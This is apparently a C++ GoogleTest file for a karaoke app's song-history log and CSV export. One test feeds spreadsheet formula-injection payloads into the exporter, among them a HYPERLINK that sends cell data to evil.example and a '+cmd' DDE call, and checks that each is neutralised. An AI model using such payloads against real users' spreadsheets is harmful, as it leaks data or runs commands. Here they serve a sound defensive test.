// SPDX-License-Identifier: GPL-3.0-or-later
// Tonight's history: its lines, a line torn by a crash, the CSV's exact bytes and the key a
// singer last sang a song at.
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <fstream>
#include <regex>

#include "library/file_io.h"
#include "night/song_history.h"
#include "temp_dir.h"

namespace {
SungSong song(const char* singer, const char* track, int key, long long seconds = 200) {
    return {"2026-12-16T21:05:09+01:00", singer, track, std::string(track) + ".zip", key, seconds};
}
}  // namespace

TEST(SongHistory, LinesAreAppendedAndReadBackSkippingATornOne) {
    TempDir dir;
    SongHistory history(dir.path() / SongHistory::FILE_NAME);
    EXPECT_TRUE(history.all().empty()) << "no file yet";
    history.add(song("Ann", "A", 2, 185));
    history.add(song("\xC3\x89lise \"Lili\"", "B", 0, 12));
    EXPECT_EQ(read_whole_file(history.file()),
              R"({"time": "2026-12-16T21:05:09+01:00", "singer": "Ann", "trackId": "A", )"
              R"("fileName": "A.zip", "key": 2, "seconds": 185})"
              "\n"
              R"({"time": "2026-12-16T21:05:09+01:00", "singer": "\u00c9lise \"Lili\"", )"
              R"("trackId": "B", "fileName": "B.zip", "key": 0, "seconds": 12})"
              "\n");

    // A crash in the middle of a line: the next start appends after it, and reading skips
    // only the torn line.
    std::ofstream(history.file(), std::ios::app) << R"({"time": "2026-12-16T21:1)";
    SongHistory next(history.file());
    next.add(song("Cy", "C", -1));
    const auto songs = next.all();
    ASSERT_EQ(songs.size(), 3u) << read_whole_file(history.file());
    EXPECT_EQ(songs[0].singer, "Ann");
    EXPECT_EQ(songs[0].seconds, 185);
    EXPECT_EQ(songs[1].singer, "\xC3\x89lise \"Lili\"");
    EXPECT_EQ(songs[2].singer, "Cy") << "a line of its own after the torn one";
    next.add(song("Dee", "D", 3));
    ASSERT_EQ(next.all().size(), 4u);
    EXPECT_EQ(next.all().back().singer, "Dee");
    // Tonight is what this run added, newest first.
    const auto tonight = next.tonight();
    ASSERT_EQ(tonight.size(), 2u);
    EXPECT_EQ(tonight[0].singer, "Dee");
    EXPECT_EQ(tonight[1].singer, "Cy");
}

TEST(SongHistory, CsvBytesQuoteWhatRfc4180Asks) {
    const std::string csv = sung_songs_csv({
        song("Ann", "A", 2, 185),
        song("Bob \"The Voice\", Jr.", "B", -3, 7),
        {"t", "\xC3\x89lise\nLine", "C", "caf\xC3\xA9, ol\xC3\xA9.cdg", 0, 0},
    });
    EXPECT_EQ(csv,
              "Time,Singer,Track ID,File Name,Key,Seconds Played\r\n"
              "2026-12-16T21:05:09+01:00,Ann,A,A.zip,2,185\r\n"
              "2026-12-16T21:05:09+01:00,\"Bob \"\"The Voice\"\", Jr.\",B,B.zip,-3,7\r\n"
              "t,\"\xC3\x89lise\nLine\",C,\"caf\xC3\xA9, ol\xC3\xA9.cdg\",0,0\r\n");
}

// A spreadsheet runs a cell starting with =, +, -, @ (or a tab or CR before one) as a
// formula; names come from any phone. Such a field opens with a ', inside the quotes when
// RFC 4180 quotes it; others, and the numbers we write ourselves, stay as they are.
TEST(SongHistory, CsvGuardsFieldsASpreadsheetWouldRunAsFormulas) {
    const struct {
        const char* name;
        const char* field;  // as the Singer column must read
    } cases[] = {
        {R"x(=HYPERLINK("http://evil.example/?"&A1,"click"))x",
         R"x("'=HYPERLINK(""http://evil.example/?""&A1,""click"")")x"},
        {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
        {"-2+3", "'-2+3"},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"\tx", "'\tx"},
        {"\rx", "\"'\rx\""},
        {"=1,2", "\"'=1,2\""},
        {"'=1", "'=1"},
        {"Ann", "Ann"},
        {"Smith, Jo", "\"Smith, Jo\""},
        {"a-b", "a-b"},
        {"Ann =1", "Ann =1"},
        {" =1", " =1"},
        {"", ""},
    };
    for (const auto& c : cases) {
        const std::string csv = sung_songs_csv({{"t", c.name, "A", "A.zip", -3, 7}});
        EXPECT_EQ(csv,
                  "Time,Singer,Track ID,File Name,Key,Seconds Played\r\n"
                  "t," +
                      std::string(c.field) + ",A,A.zip,-3,7\r\n")
            << c.name;
    }
    // Every text column is guarded, not the singer's alone.
    EXPECT_THAT(sung_songs_csv({{"=t", "Ann", "+id", "-a.zip", 0, 0}}),
                ::testing::EndsWith("\r\n'=t,Ann,'+id,'-a.zip,0,0\r\n"));
}

TEST(SongHistory, LastKeyIsTheSingersLatestForThatTrack) {
    TempDir dir;
    SongHistory history(dir.path() / SongHistory::FILE_NAME);
    history.add(song("Ann", "A", 2));
    history.add(song("Bob", "A", -4));
    history.add(song("  ANN ", "A", 3));  // the same singer by the rotation's rule
    history.add(song("Ann", "B", 0));
    EXPECT_EQ(history.last_key("ann", "A"), 3);
    EXPECT_EQ(history.last_key("Bob", "A"), -4);
    EXPECT_EQ(history.last_key("Ann", "B"), 0);
    EXPECT_EQ(history.last_key("Cy", "A"), std::nullopt);
}

// "tempo" comes last, and only for a song not sung at its own tempo: a line without it (all
// lines written before tempos were kept) reads as 100, and so does a line at 100.
TEST(SongHistory, TheTempoIsKeptWhenNotTheSongsOwnAndRemembered) {
    TempDir dir;
    SongHistory history(dir.path() / SongHistory::FILE_NAME);
    SungSong slower = song("Ann", "A", -2, 95);
    slower.tempo = 90;
    EXPECT_EQ(sung_song_line(slower),
              R"({"time": "2026-12-16T21:05:09+01:00", "singer": "Ann", "trackId": "A", )"
              R"("fileName": "A.zip", "key": -2, "seconds": 95, "tempo": 90})"
              "\n");
    history.add(slower);
    std::ofstream(history.file(), std::ios::app)
        << R"({"time": "2026-12-16T21:05:09+01:00", "singer": "Bob", "trackId": "A", )"
           R"("fileName": "A.zip", "key": 0, "seconds": 12})"
           "\n";
    history.add(song("Cy", "A", 1));
    EXPECT_EQ(read_whole_file(history.file()).find("\"tempo\": 100"), std::string::npos);

    const auto songs = history.all();
    ASSERT_EQ(songs.size(), 3u);
    EXPECT_EQ(songs[0].tempo, 90);
    EXPECT_EQ(songs[1].tempo, 100) << "a line from before tempos were kept";
    EXPECT_EQ(songs[2].tempo, 100);
    EXPECT_EQ(history.last_tempo(" ann", "A"), 90);
    EXPECT_EQ(history.last_tempo("Bob", "A"), 100);
    EXPECT_EQ(history.last_tempo("Ann", "B"), std::nullopt);
}

TEST(SongHistory, TimesAreIso8601WithTheOffset) {
    const std::string time = iso_local_time(std::chrono::system_clock::now());
    EXPECT_TRUE(
        std::regex_match(time, std::regex(R"(\d{4}-\d\d-\d\dT\d\d:\d\d:\d\d[+-]\d\d:\d\d)")))
        << time;
}
